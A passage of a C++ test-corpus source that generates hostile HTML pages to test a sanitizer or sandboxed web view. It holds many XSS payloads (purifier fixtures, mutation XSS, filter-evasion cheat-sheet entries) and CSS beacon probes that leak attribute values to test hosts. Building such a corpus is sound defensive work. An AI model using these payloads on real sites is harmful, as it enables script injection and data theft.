#include "web/HostileCorpus.h"

#include "Foundation/Bundle.h"

#include <nlohmann/json.hpp>

#include <filesystem>
#include <fstream>
#include <set>
#include <stdexcept>
#include <tuple>

namespace hostilecorpus {

namespace {

// "{C}": the canary call; "{S}": a beacon address for a script; "{B:kind}":
// a beacon address for a style sheet's or reference's load of that kind;
// "{M:kind}": a media host address for markup of that kind; "{F}", "{R}",
// "{P}": the foreign frame page (its kind follows), the refreshing page, the
// preloading page; "{T}", "{N}": the page of a link that redirects, the page
// of nested documents; "{FONT}": the font server's root.
std::string fill(std::string text, const std::string& id, const Hosts& hosts, const std::string& font = {}) {
    const auto replaceAll = [&text](const std::string& what, const std::string& with) {
        for (auto at = text.find(what); at != std::string::npos; at = text.find(what, at + with.size()))
            text.replace(at, what.size(), with);
    };
    replaceAll("{C}", "canary('" + id + "')");
    replaceAll("{S}", hosts.beacon + "/s/" + id);
    replaceAll("{F}", hosts.frames + "/frame/");
    replaceAll("{R}", hosts.refresh + "/refresh");
    replaceAll("{P}", hosts.preload + "/preload");
    replaceAll("{T}", hosts.taps + "/tap");
    replaceAll("{N}", hosts.nested + "/nested");
    replaceAll("{FONT}", font.empty() ? std::string("http://fonts.invalid") : font);
    replaceAll("{ID}", id);
    for (const auto& [mark, root, folder] :
         {std::tuple{std::string("{M:"), hosts.media, std::string("/m/")},
          std::tuple{std::string("{B:"), hosts.beacon, std::string("/b/")}}) {
        for (auto at = text.find(mark); at != std::string::npos; at = text.find(mark, at)) {
            const auto close = text.find('}', at);
            const std::string kind = text.substr(at + 3, close - at - 3);
            const std::string url = root + folder + kind + "/" + id;
            text.replace(at, close - at + 1, url);
            at += url.size();
        }
    }
    return text;
}

struct Raw {
    const char* source;
    const char* html;
};

// Pages that reload, and a kept frame whose own sandbox asks for everything.
const Raw kFramesAndReloads[] = {
    {"foreign frames",
     "<iframe src=\"{F}window-open\" sandbox=\"allow-popups allow-scripts allow-same-origin allow-modals "
     "allow-top-navigation allow-forms\"></iframe>"},
    {"reloads", "<meta http-equiv=\"refresh\" content=\"0\">"},
    {"reloads", "<meta http-equiv=\"Refresh\" content=\"1\">"},
};

// Kept frames whose pages load them again by their header, or send
// prefetches and preloads of their own.
const Raw kFramesThatLoadAgain[] = {
    {"frames that load again", "<iframe src=\"{R}\"></iframe>"},
    {"frames that load again", "<iframe src=\"{P}\"></iframe>"},
};

// Kept frames whose page is a link a tap follows through redirects, and
// whose page holds documents of no address of their own.
const Raw kTapsAndNestedDocuments[] = {
    {"taps that redirect", "<iframe src=\"{T}\"></iframe>"},
    {"nested documents", "<iframe src=\"{N}\"></iframe>"},
};

// Style sheets read the page's markup, and what they load would report what
// they matched: every rule at every depth, custom properties, linked sheets
// in every spelling, escaped addresses beside the font server and without
// one, the kinds of link that preload, and SVG references.
const Raw kStyleReferences[] = {
    {"style sheets and references",
     "<style>div.w{color:red; div.c{background:url({B:nested})}}</style><div class=w><div "
     "class=c>x</div></div>"},
    {"style sheets and references",
     "<style>div.w{& input[value^=\"a\"]{background-image:url({B:nested-value})}}</style><div class=w><input "
     "value=\"abc\"></div>"},
    {"style sheets and references",
     "<style>div.c{color:red; @media all{background:url({B:media-in-rule})}}</style><div class=c>x</div>"},
    {"style sheets and references",
     "<style>@media all{@supports (display:block){p.g{background:url({B:grouped})}}}</style><p "
     "class=g>x</p>"},
    {"style sheets and references",
     "<style>@layer l{p.l{background:image-set(\"{B:layer-image-set}\" 1x)}}</style><p class=l>x</p>"},
    {"style sheets and references",
     "<style>@container (min-width:1px){p.q{background:url({B:container})}}</style><div "
     "style=\"container-type:inline-size\"><p class=q>x</p></div>"},
    {"style sheets and references",
     "<style>@scope (div.s){p{background:cross-fade(url({B:scope-cross-fade}) 50%, red)}}</style><div "
     "class=s><p>x</p></div>"},
    {"style sheets and references",
     "<style>@keyframes kf{from{background-image:url({B:keyframes})}} p.k{animation:kf 9s "
     "infinite}</style><p "
     "class=k>x</p>"},
    {"style sheets and references",
     "<style>@font-face{font-family:fb;src:url({B:font-face})}p.f{font-family:fb}</style><p class=f>x</p>"},
    {"style sheets and references",
     "<div "
     "style=\"--a:url({B:custom-property})\"><style>input[value^=\"a\"]{background-image:var(--a)}</"
     "style><input "
     "value=\"abc\"></div>"},
    {"style sheets and references",
     "<style>:root{--u:\"{B:custom-string}\"} p.v{background-image:image-set(var(--u) 1x)}</style><p "
     "class=v>x</p>"},
    {"style sheets and references",
     "<style>@property --pi{syntax:\"<url>\";inherits:false;initial-value:url({B:property})}"
     "p.pi{background-image:var(--pi)}</style><p class=pi>x</p>"},
    {"style sheets and references", "<link rel=stylesheet href=\"{B:link-sheet}\"><input value=\"abc\">"},
    {"style sheets and references", "<link REL=\"StyleSheet\" href=\"{B:link-capitals}\">"},
    {"style sheets and references", "<link rel=\" stylesheet \" href=\"{B:link-padded}\">"},
    {"style sheets and references",
     "<link rel=\"alternate stylesheet\" title=t href=\"{B:link-alternate}\">"},
    {"style sheets and references", "<link rel=\"preload\" as=\"style\" href=\"{B:link-preload-style}\">"},
    {"style sheets and references", "<link rel=\"prefetch\" href=\"{B:link-prefetch}\">"},
    {"style sheets and references",
     "<link rel=\"preload\" as=\"fetch\" href=\"{B:link-preload}\" crossorigin>"},
    {"style sheets and references", "<link rel=\"modulepreload\" href=\"{B:link-modulepreload}\">"},
    {"style sheets and references",
     "<style>@import url(\"data:text/css,p.d{background:url({B:data-import})}\");</style><p "
     "class=d>x</p>"},
    {"style sheets and references",
     "<style>p.e{background:\\75 rl({B:escaped-url})}</style><p class=e>x</p>"},
    {"style sheets and references", "<div style=\"background:\\75 rl({B:escaped-style})\">x</div>"},
    // The escape makes the font server's host the start of another's (a host
    // ending in a number would be no address at all).
    {"style sheets and references",
     "<style>@import \"{FONT}\\00002eoutside.plexora.test/b/escaped-import/{ID}\";</style>"},
    {"style sheets and references",
     "<style>@import \"{FONT}/kept-{ID}.css\";@font-face{font-family:fk;src:url({FONT}/kept-{ID}.ttf)}"
     "p.fk{font-family:fk}</style><link rel=stylesheet href=\"{FONT}/kept-link-{ID}.css\"><p class=fk>x</p>"},
    {"style sheets and references",
     "<svg width=20 height=20><rect width=9 height=9 fill=\"url({B:svg-fill}#p)\"/></svg>"},
    {"style sheets and references",
     "<svg width=20 height=20><rect width=9 height=9 filter=\"url({B:svg-filter}#f)\"/></svg>"},
    {"style sheets and references",
     "<svg width=20 height=20><rect width=9 height=9 mask=\"url({B:svg-mask}#m)\" "
     "stroke=\"url({B:svg-stroke}#s)\"/></svg>"},
    {"style sheets and references",
     "<svg width=20 height=20><rect width=9 height=9 style=\"fill:url({B:svg-style-fill}#p)\"/></svg>"},
    {"style sheets and references",
     "<svg width=20 height=20><path d=\"M1 1L9 9\" marker-start=\"url({B:svg-marker}#m)\" "
     "clip-path=\"url({B:svg-clip}#c)\"/></svg>"},
    // Custom functions and what a new feature may compute an address from.
    {"style sheets and references",
     "<style>@function --u(){result:\"{B:function}\"}div.fn{background-image:image-set(--u())}</style><div "
     "class=fn>x</div>"},
    {"style sheets and references",
     "<style>@function --u(){result:\"{B:function-value}\"}input[value^=\"a\"]{background-image:"
     "image-set(--u())}</style><input value=\"abc\">"},
    {"style sheets and references",
     "<style>@function --u(){result:\"{B:function-attribute}\"}</style><div "
     "style=\"background-image:image-set(--u())\">x</div>"},
    {"style sheets and references",
     "<style>@supports (display:block){@function --u(){result:\"{B:function-supports}\"}}div.fs{"
     "-webkit-mask-image:image-set(--u() 1x)}</style><div class=fs>x</div>"},
    {"style sheets and references",
     "<style>@layer l{@\\66unction --u(){result:\"{B:function-escaped}\"}}div.fe{background-image:"
     "-webkit-image-set(--u() 1x)}</style><div class=fe>x</div>"},
    {"style sheets and references",
     "<style>@FUNCTION --d(--a: \"{B:function-default}\"){result:var(--a)}div.fd{background-image:"
     "image-set(--d())}</style><div class=fd>x</div>"},
    {"style sheets and references",
     "<style>@property --ps{syntax:\"<string>\";inherits:true;initial-value:\"{B:property-string}\"}"
     "div.ps{background-image:image-set(var(--ps))}</style><div class=ps>x</div>"},
    {"style sheets and references",
     "<style>div.so{float:left;width:9px;height:9px;shape-outside:url({B:shape-outside})}</style><div "
     "class=so>x</div>"},
};

// Frames whose first address is empty, missing or the page's own, named by
// a link's or a form's target: a tap would load the foreign frame page into
// one of them.
const Raw kTargetedFrames[] = {
    {"frames a tap aims at",
     "<iframe name=\"te{ID}\" src=\"\" sandbox=\"allow-scripts\" style=\"width:300px;height:200px\"></iframe>"
     "<a href=\"{F}link-self\" target=\"te{ID}\" style=\"display:block;padding:20px\">tap</a>"},
    {"frames a tap aims at",
     "<iframe name=\"tm{ID}\" sandbox=\"allow-scripts allow-same-origin\"></iframe><form "
     "action=\"{F}form-submit\" "
     "target=\"tm{ID}\" method=\"post\"><button>send</button></form>"},
    {"frames a tap aims at",
     "<iframe name=\"tr{ID}\" src=\"/rel\" sandbox=\"allow-scripts\"></iframe><a href=\"{F}fetch\" "
     "target=\"tr{ID}\" style=\"display:block;padding:20px\">tap</a>"},
};

// The foreign frame page's script: each refused kind of PageRequests.json
// beside the page policy, tried as the frame loads; "{STUN}" is the UDP
// listener's address.
const char* const kForeignFrameScript = R"JS(
var act = location.pathname.split('/').pop();
var to = function (kind) { return '/opened/' + kind; };
var add = function (tag, set) { var e = document.createElement(tag); set(e); (tag === 'link' || tag === 'meta' ? document.head : document.body).appendChild(e); return e; };
var click = function (target, href) { add('a', function (a) { a.href = href; if (target) a.target = target; }).click(); };
var submit = function (target, action) { add('form', function (f) { f.method = 'post'; f.action = action; if (target) f.target = target; }).submit(); };
var acts = {
  'fetch': function () { fetch(to('fetch')); },
  'xhr': function () { var x = new XMLHttpRequest(); x.open('GET', to('xhr')); x.send(); },
  'event-source': function () { new EventSource(to('event-source')); },
  'beacon': function () { navigator.sendBeacon(to('beacon'), 'x'); },
  'websocket': function () { new WebSocket('ws://' + location.host + to('websocket')); },
  'script-image': function () { new Image().src = to('script-image'); },
  'script-element': function () { add('script', function (e) { e.src = to('script-element'); }); },
  'dynamic-import': function () { import(to('dynamic-import')).catch(function () {}); },
  'worker': function () { new Worker(to('worker')); },
  'shared-worker': function () { new SharedWorker(to('shared-worker')); },
  'service-worker': function () { navigator.serviceWorker.register(to('service-worker')).catch(function () {}); },
  'prefetch': function () { add('link', function (l) { l.rel = 'prefetch'; l.href = to('prefetch'); }); },
  'preload': function () { add('link', function (l) { l.rel = 'preload'; l.as = 'fetch'; l.href = to('preload'); }); },
  'nested-frame': function () { add('iframe', function (f) { f.src = to('nested-frame'); }); },
  'ping': function () { add('a', function (a) { a.href = '#pinged'; a.ping = to('ping'); }).click(); },
  'download': function () { add('a', function (a) { a.href = to('download'); a.download = 'x.txt'; }).click(); },
  'webrtc': function () {
    var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:{STUN}'}]});
    pc.createDataChannel('x');
    // A UDP candidate is a socket of WebRTC's own, past the proxy.
    pc.onicecandidate = function (e) {
      if (e.candidate && / udp /i.test(e.candidate.candidate)) new Image().src = to('webrtc-udp-candidate');
    };
    pc.onicegatheringstatechange = function () {
      if (pc.iceGatheringState === 'complete') new Image().src = '/done/webrtc-gathered';
    };
    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
    window.keptConnection = pc;
  },
  'webtransport': function () { new WebTransport('https://{STUN}/').ready.catch(function () {}); },
  'alert': function () { alert('frame alert'); },
  'confirm': function () { confirm('frame confirm'); },
  'prompt': function () { prompt('frame prompt'); },
  'window-open': function () { window.open(to('window-open')); },
  'link-blank': function () { click('_blank', to('link-blank')); },
  'link-self': function () { click('', '/opened/self'); },
  'link-top': function () { click('_top', to('link-top')); },
  'form-submit': function () { submit('', to('form-submit')); },
  'form-blank': function () { submit('_blank', to('form-blank')); },
  'top-location': function () { top.location = to('top-location'); },
  'parent-location': function () { parent.location = to('parent-location'); },
  'location': function () { location.href = '/opened/self'; },
  'reload': function () { if (location.hash !== '#again') { location.hash = 'again'; location.reload(); } },
  'meta-refresh': function () { add('meta', function (m) { m.httpEquiv = 'refresh'; m.content = '0;url=' + to('meta-refresh'); }); }
};
var known = Object.prototype.hasOwnProperty.call(acts, act);
try { if (known) acts[act](); } catch (e) {}
document.getElementById('tap').addEventListener('click', function () { new Image().src = '/done/tapped'; });
new Image().src = (known ? '/done/' : '/unknown/') + act;
)JS";

// Techniques of the purifier project's fixtures and of published mutation
// XSS research, written against the canary.
const Raw kPurifierAndMutation[] = {
    {"purifier fixtures", "<img src=x onerror={C}//>"},
    {"purifier fixtures", "<svg><g/onload={C}//<p>"},
    {"purifier fixtures", "<p>abc<iframe//src=jAva&Tab;script:{C}>def</p>"},
    {"purifier fixtures", "<math><mi//xlink:href=\"data:x,<script>{C}</script>\">"},
    {"purifier fixtures", "<b href=\"javascript:{C}\" title=\"javascript:{C}\"></b>"},
    {"purifier fixtures", "123<a href='\u2028javascript:{C}'>dolphin</a>"},
    {"purifier fixtures",
     "<a href='&#xA0javascript:{C}'>c</a><a href='&#x1680;javascript:{C}'>c</a>"
     "<a href='&#x2000;javascript:{C}'>c</a><a href='&#x3000;javascript:{C}'>c</a>"},
    {"purifier fixtures", "<a href='&#x200B;javascript:{C}'>c</a><a href='&#x205f;javascript:{C}'>c</a>"},
    {"purifier fixtures", "<img src='javascript:{C}'>"},
    {"purifier fixtures", "<a href=data:text/html,<script>{C}</script>>clickme</a>"},
    {"purifier fixtures", "<form onmouseover='{C}'><input name=\"attributes\"><input name=\"attributes\">"},
    {"purifier fixtures",
     "<div onclick={C}><form onsubmit={C}><input onfocus={C} name=parentNode>1</form></div>"},
    {"purifier fixtures", "<form onsubmit={C}><input onfocus={C} name=nodeName>1</form>"},
    {"purifier fixtures", "<form onsubmit={C}><input onfocus={C} name=removeAttributeNode>1</form>"},
    {"purifier fixtures", "<listing>&lt;img onerror=\"{C};//\" src=x&gt;<t t></listing>"},
    {"purifier fixtures", "<img src=x id/=' onerror={C}//'>"},
    {"purifier fixtures", "<textarea>@x</textarea><!--</textarea><img src=x onerror={C}>-->"},
    {"purifier fixtures", "<b><noscript><!-- </noscript><img src=x onerror={C} --></noscript>"},
    {"purifier fixtures", "<b><noscript><a alt=\"</noscript><img src=x onerror={C}>\"></noscript>"},
    {"purifier fixtures",
     "<body><template><s><template><s><img src=x onerror={C}>@x</s></template></s></template>"},
    {"purifier fixtures", "<a href=\"\x01java\x03script:{C}\">@x<a>"},
    {"purifier fixtures", "\x01<option><style></option></select><b><img src=x onerror={C}></style></option>"},
    {"purifier fixtures", "<option><iframe></select><b><script>{C}</script>"},
    {"purifier fixtures", "<b><style><style/><img src=x onerror={C}>"},
    {"purifier fixtures", "<b><style><style////><img src=x onerror={C}></style>"},
    {"purifier fixtures",
     "<image name=body><image name=adoptNode>@x<image name=firstElementChild onerror={C}>"},
    {"purifier fixtures", "<image name=activeElement><svg onload={C}>"},
    {"purifier fixtures", "<image name=body><img src=x><svg onload={C}>"},
    {"purifier fixtures", "<a href=\"javas&#99;ript:{C}\">x</a>"},
    {"purifier fixtures", "<a href=\"&#x6A;avascript:{C}\">x</a>"},
    {"purifier fixtures", "<svg><a xlink:href=\"javascript:{C}\"><text x=\"20\" y=\"20\">x</text></a></svg>"},
    {"purifier fixtures",
     "<svg><animate xlink:href=#x attributeName=href values=javascript:{C} /><a id=x><text x=20 "
     "y=20>X</text></a></svg>"},
    {"purifier fixtures", "<svg><set attributeName=href to=javascript:{C} /></svg>"},
    {"purifier fixtures",
     "<svg><use href=\"data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' "
     "onerror='{C}' /></svg>#x\"></use></svg>"},
    {"purifier fixtures", "<svg><foreignobject><img src=x onerror={C}></foreignobject></svg>"},
    {"purifier fixtures", "<svg><desc><img src=x onerror={C}></desc></svg>"},
    {"purifier fixtures", "<svg><title><img src=x onerror={C}></title></svg>"},
    {"purifier fixtures", "<math><mtext><table><mglyph><style><img src=x onerror={C}>"},
    {"purifier fixtures",
     "<math><mtext><table><mglyph><svg><mtext><style><path id=\"</style><img onerror={C} src>\">"},
    {"purifier fixtures",
     "<form><math><mtext></form><form><mglyph><svg><mtext><textarea><path id=\"</textarea><img onerror={C} "
     "src=1>\">"},
    {"purifier fixtures", "<svg></p><style><a id=\"</style><img src=1 onerror={C}>\">"},
    {"purifier fixtures", "<svg><p><style><a id=\"</style><img src=1 onerror={C}>\"></p></svg>"},
    {"purifier fixtures",
     "<math><annotation-xml encoding=\"text/html\"><style><img src=x "
     "onerror={C}></style></annotation-xml></math>"},
    {"purifier fixtures", "<svg><style><img src=x onerror={C}></style></svg>"},
    {"purifier fixtures", "<a id=\"x\" href=\"#\" name=\"x\"><img src=x name=x onerror={C}>"},
    {"purifier fixtures", "<div id=\"hidden\" data-x=\"<img src=x onerror={C}>\">x</div>"},
    {"purifier fixtures", "<a href=\"javascript&colon;{C}\">x</a>"},
    {"purifier fixtures", "<iframe/src=\"data:text/html,<script>parent.{C}</script>\">"},
    {"purifier fixtures", "<isindex type=image src=1 onerror={C}>"},
    {"purifier fixtures", "<keygen autofocus onfocus={C}>"},
    {"purifier fixtures", "<xmp><p title=\"</xmp><img src=x onerror={C}>\">"},
    {"purifier fixtures", "<noembed><p title=\"</noembed><img src=x onerror={C}>\">"},
    {"purifier fixtures", "<noframes><p title=\"</noframes><img src=x onerror={C}>\">"},
    {"purifier fixtures", "<iframe><p title=\"</iframe><img src=x onerror={C}>\">"},
    {"purifier fixtures", "<plaintext><img src=x onerror={C}>"},
    {"mutation XSS", "<noscript><p title=\"</noscript><img src=x onerror={C}>\"></noscript>"},
    {"mutation XSS", "<noscript><style></noscript><img src=x onerror={C}></style></noscript>"},
    {"mutation XSS", "<template><style></template><img src=x onerror={C}></style></template>"},
    {"mutation XSS", "<template><script>{C}</script></template><img src=x onerror={C}>"},
    {"mutation XSS", "<svg><template><img src=x onerror={C}></template></svg>"},
    {"mutation XSS", "<math><style><img src=x onerror={C}></style></math>"},
    {"mutation XSS", "<math><mi><table><mglyph><style><img src=x onerror={C}>"},
    {"mutation XSS",
     "<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title=\"</style><img src "
     "onerror={C}>\"></style></mtext></svg></mglyph></h1></mtext></math>"},
    {"mutation XSS", "<table><svg><style><img src=x onerror={C}></style></svg></table>"},
    {"mutation XSS", "<select><template><img src=x onerror={C}></template></select>"},
    {"mutation XSS", "<svg><![CDATA[><img src=x onerror={C}>]]></svg>"},
    {"mutation XSS", "<!--<img src=\"--><img src=x onerror={C}//\">"},
    {"mutation XSS", "<!--><img src=x onerror={C}>-->"},
    {"mutation XSS", "<!---><img src=x onerror={C}>-->"},
    {"mutation XSS", "<?xml ><img src=x onerror={C}>?>"},
    {"mutation XSS", "<![CDATA[<img src=x onerror={C}>]]>"},
    {"mutation XSS", "<div><svg><style><![CDATA[</style><img src=x onerror={C}>]]></style></svg></div>"},
    {"mutation XSS", "<a title=\"&#x22;&#x3e;&#x3c;img src=x onerror={C}&#x3e;\">x</a>"},
    {"mutation XSS", "<img alt=\"``onerror={C}\" src=x>"},
    {"mutation XSS", "<p id=\"&#0;\"onerror={C}>x</p><img src=x&#0;onerror={C}>"},
    {"mutation XSS", "<img src=`x`onerror={C}>"},
    {"mutation XSS",
     "<svg><a><rect width=100% height=100% /><animate attributeName=href values=javascript:{C}></a></svg>"},
    {"mutation XSS", "<svg><script>{C}</script></svg>"},
    {"mutation XSS", "<svg><script href=\"data:text/javascript,{C}\"/></svg>"},
    {"mutation XSS",
     "<svg><handler xmlns:ev=\"http://www.w3.org/2001/xml-events\" ev:event=\"load\">{C}</handler></svg>"},
    {"mutation XSS", "<x><script>{C}</script></x>"},
    {"mutation XSS", "<scr<script>ipt>{C}</scr</script>ipt>"},
    {"mutation XSS", "<script\x20type=\"text/javascript\">{C}</script>"},
    {"mutation XSS", "<script/src=\"data:text/javascript,{C}\"></script>"},
    {"mutation XSS", "<script>/*</script><img src=x onerror={C}>*/</script>"},
};

// Techniques of the common XSS filter evasion cheat sheet.
const Raw kCheatSheet[] = {
    {"filter evasion cheat sheet", "<SCRIPT SRC={S}></SCRIPT>"},
    {"filter evasion cheat sheet", "<IMG SRC=\"javascript:{C};\">"},
    {"filter evasion cheat sheet", "<IMG SRC=javascript:{C}>"},
    {"filter evasion cheat sheet", "<IMG SRC=JaVaScRiPt:{C}>"},
    {"filter evasion cheat sheet", "<IMG SRC=`javascript:{C}`>"},
    {"filter evasion cheat sheet", "<a onmouseover=\"{C}\" style=\"display:block;height:40px\">xxs link</a>"},
    {"filter evasion cheat sheet", "<IMG \"\"\"><SCRIPT>{C}</SCRIPT>\"\\>"},
    {"filter evasion cheat sheet", "<IMG SRC=# onmouseover=\"{C}\">"},
    {"filter evasion cheat sheet", "<IMG SRC= onmouseover=\"{C}\">"},
    {"filter evasion cheat sheet", "<IMG onmouseover=\"{C}\">"},
    {"filter evasion cheat sheet", "<IMG SRC=/ onerror=\"{C}\"></img>"},
    {"filter evasion cheat sheet",
     "<img src=x "
     "onerror=\"&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#"
     "0000058{C}\">"},
    {"filter evasion cheat sheet",
     "<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;{C}>"},
    {"filter evasion cheat sheet",
     "<IMG "
     "SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#"
     "0000058{C}>"},
    {"filter evasion cheat sheet", "<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A{C}>"},
    {"filter evasion cheat sheet", "<IMG SRC=\"jav\tascript:{C};\">"},
    {"filter evasion cheat sheet", "<IMG SRC=\"jav&#x09;ascript:{C};\">"},
    {"filter evasion cheat sheet", "<IMG SRC=\"jav&#x0A;ascript:{C};\">"},
    {"filter evasion cheat sheet", "<IMG SRC=\"jav&#x0D;ascript:{C};\">"},
    {"filter evasion cheat sheet", "<IMG SRC=\" &#14;  javascript:{C};\">"},
    {"filter evasion cheat sheet", "<SCRIPT/XSS SRC=\"{S}\"></SCRIPT>"},
    {"filter evasion cheat sheet", "<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`={C}>"},
    {"filter evasion cheat sheet", "<<SCRIPT>{C};//\\<</SCRIPT>"},
    {"filter evasion cheat sheet", "<SCRIPT SRC={S}?<B>"},
    {"filter evasion cheat sheet", "<IMG SRC=\"`<javascript:{C}>`\""},
    {"filter evasion cheat sheet", "<iframe src=http://127.0.0.1:9/x.html <"},
    {"filter evasion cheat sheet", "</TITLE><SCRIPT>{C};</SCRIPT>"},
    {"filter evasion cheat sheet", "<INPUT TYPE=\"IMAGE\" SRC=\"javascript:{C};\">"},
    {"filter evasion cheat sheet", "<BODY BACKGROUND=\"javascript:{C}\">"},
    {"filter evasion cheat sheet", "<IMG DYNSRC=\"javascript:{C}\">"},
    {"filter evasion cheat sheet", "<IMG LOWSRC=\"javascript:{C}\">"},
    {"filter evasion cheat sheet",
     "<STYLE>li {list-style-image: url(\"javascript:{C}\");}</STYLE><UL><LI>XSS</br>"},
    {"filter evasion cheat sheet", "<IMG SRC='vbscript:msgbox(\"XSS\")'>"},
    {"filter evasion cheat sheet", "<svg/onload={C}>"},
    {"filter evasion cheat sheet", "<BODY ONLOAD={C}>"},
    {"filter evasion cheat sheet", "<BGSOUND SRC=\"javascript:{C};\">"},
    {"filter evasion cheat sheet", "<BR SIZE=\"&{{C}}\">"},
    {"filter evasion cheat sheet", "<LINK REL=\"stylesheet\" HREF=\"javascript:{C};\">"},
    {"filter evasion cheat sheet", "<LINK REL=\"stylesheet\" HREF=\"{B:stylesheet}\">"},
    {"filter evasion cheat sheet", "<STYLE>@import'{B:import}';</STYLE>"},
    {"filter evasion cheat sheet", "<META HTTP-EQUIV=\"Link\" Content=\"<{B:stylesheet}>; REL=stylesheet\">"},
    {"filter evasion cheat sheet", "<STYLE>BODY{-moz-binding:url(\"{B:binding}#xss\")}</STYLE>"},
    {"filter evasion cheat sheet", "<STYLE>@im\\port'\\ja\\vasc\\ript:{C}';</STYLE>"},
    {"filter evasion cheat sheet", "<IMG STYLE=\"xss:expr/*XSS*/ession({C})\">"},
    {"filter evasion cheat sheet", "<STYLE TYPE=\"text/javascript\">{C};</STYLE>"},
    {"filter evasion cheat sheet",
     "<STYLE>.XSS{background-image:url(\"javascript:{C}\");}</STYLE><A CLASS=XSS></A>"},
    {"filter evasion cheat sheet",
     "<STYLE type=\"text/css\">BODY{background:url(\"javascript:{C}\")}</STYLE>"},
    {"filter evasion cheat sheet", "<XSS STYLE=\"behavior: url(xss.htc);\">"},
    {"filter evasion cheat sheet", "<META HTTP-EQUIV=\"refresh\" CONTENT=\"0;url=javascript:{C};\">"},
    {"filter evasion cheat sheet",
     "<META HTTP-EQUIV=\"refresh\" CONTENT=\"0;url=data:text/html "
     "base64,PHNjcmlwdD5jYW5hcnkoJ2I2NCcpPC9zY3JpcHQ+\">"},
    {"filter evasion cheat sheet",
     "<META HTTP-EQUIV=\"refresh\" CONTENT=\"0; URL=http://;URL=javascript:{C};\">"},
    {"filter evasion cheat sheet", "<META HTTP-EQUIV=\"refresh\" CONTENT=\"0;url={S}\">"},
    {"filter evasion cheat sheet", "<IFRAME SRC=\"javascript:parent.{C};\"></IFRAME>"},
    {"filter evasion cheat sheet", "<IFRAME SRC=# onmouseover=\"{C}\"></IFRAME>"},
    {"filter evasion cheat sheet", "<FRAMESET><FRAME SRC=\"javascript:parent.{C};\"></FRAMESET>"},
    {"filter evasion cheat sheet", "<TABLE BACKGROUND=\"javascript:{C}\">"},
    {"filter evasion cheat sheet", "<TABLE><TD BACKGROUND=\"javascript:{C}\">"},
    {"filter evasion cheat sheet", "<DIV STYLE=\"background-image: url(javascript:{C})\">"},
    {"filter evasion cheat sheet",
     "<DIV "
     "STYLE=\"background-image:\\0075\\0072\\006C\\0028'"
     "\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0063\\0061\\006e\\0061\\0072\\0079"
     "\\0028\\0029'\\0029\">"},
    {"filter evasion cheat sheet", "<DIV STYLE=\"width: expression({C});\">"},
    {"filter evasion cheat sheet", "<BASE HREF=\"javascript:{C};//\">"},
    {"filter evasion cheat sheet", "<OBJECT TYPE=\"text/x-scriptlet\" DATA=\"{S}\"></OBJECT>"},
    {"filter evasion cheat sheet",
     "<EMBED SRC=\"data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH "
     "A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv "
     "MjAwMC9zdmciIHhtbG5zOnhsaW5rPSJodHRwOi8vd3d3LnczLm9yZy8xOTk5L3hs "
     "aW5rIiB2ZXJzaW9uPSIxLjAiIHg9IjAiIHk9IjAiIHdpZHRoPSIxOTQiIGhlaWdodD0iMjAw "
     "IiBpZD0ieHNzIj48c2NyaXB0IHR5cGU9InRleHQvZWNtYXNjcmlwdCI+YWxlcnQoIlh TUyIpOzwvc2NyaXB0Pjwvc3ZnPg==\" "
     "type=\"image/svg+xml\" AllowScriptAccess=\"always\"></EMBED>"},
    {"filter evasion cheat sheet", "<SCRIPT a=\">\" SRC=\"{S}\"></SCRIPT>"},
    {"filter evasion cheat sheet", "<SCRIPT =\">\" SRC=\"{S}\"></SCRIPT>"},
    {"filter evasion cheat sheet", "<SCRIPT a=`>` SRC=\"{S}\"></SCRIPT>"},
    {"filter evasion cheat sheet", "<SCRIPT>document.write(\"<SCRI\");</SCRIPT>PT SRC=\"{S}\"></SCRIPT>"},
    {"filter evasion cheat sheet", "<A HREF=\"http://0x7f.0x0.0x0.0x1/\">XSS</A>"},
    {"filter evasion cheat sheet", "<A HREF=\"//127.0.0.1:9/\">XSS</A>"},
    {"filter evasion cheat sheet", "<A HREF=\"javascript:document.location='{S}'\">XSS</A>"},
    {"filter evasion cheat sheet", "<IMG SRC=\"{M:image}\">"},
    {"filter evasion cheat sheet", "<IMG SRCSET=\"{M:srcset} 1x\">"},
    {"filter evasion cheat sheet", "<picture><source srcset=\"{M:source}\"><img src=x></picture>"},
    {"filter evasion cheat sheet", "<video poster=\"{M:poster}\" src=\"{M:video}\"></video>"},
    {"filter evasion cheat sheet", "<audio src=\"{M:audio}\"></audio>"},
    {"filter evasion cheat sheet", "<video><source src=\"{M:video-source}\" onerror=\"{C}\"></video>"},
    {"filter evasion cheat sheet", "<div style=\"background:url({B:style-image})\">x</div>"},
    {"filter evasion cheat sheet", "<style>p{background:url({B:style-image})}</style><p>x</p>"},
    {"filter evasion cheat sheet",
     "<style>@font-face{font-family:b;src:url({B:font})}p{font-family:b}</style><p>x</p>"},
    {"filter evasion cheat sheet", "<table background=\"{M:background}\"><tr><td>x</td></tr></table>"},
    {"filter evasion cheat sheet", "<input type=image src=\"{M:image}\">"},
    {"filter evasion cheat sheet", "<a ping=\"{S}\" href=\"https://example.com/\">x</a>"},
    {"filter evasion cheat sheet",
     "<link rel=prefetch href=\"{S}\"><link rel=preload as=script href=\"{S}\">"},
    {"filter evasion cheat sheet", "<link rel=import href=\"{S}\">"},
    {"filter evasion cheat sheet",
     "<form action=\"{S}\" method=post><input name=x value=1><button "
     "style=\"height:40px;width:200px\">go</button></form>"},
    {"filter evasion cheat sheet",
     "<form><button formaction=\"{S}\" style=\"height:40px;width:200px\">go</button></form>"},
    {"filter evasion cheat sheet",
     "<form id=f action=\"javascript:{C}\"></form><button form=f "
     "style=\"height:40px;width:200px\">go</button>"},
    {"filter evasion cheat sheet", "<isindex action=\"javascript:{C}\" type=submit>"},
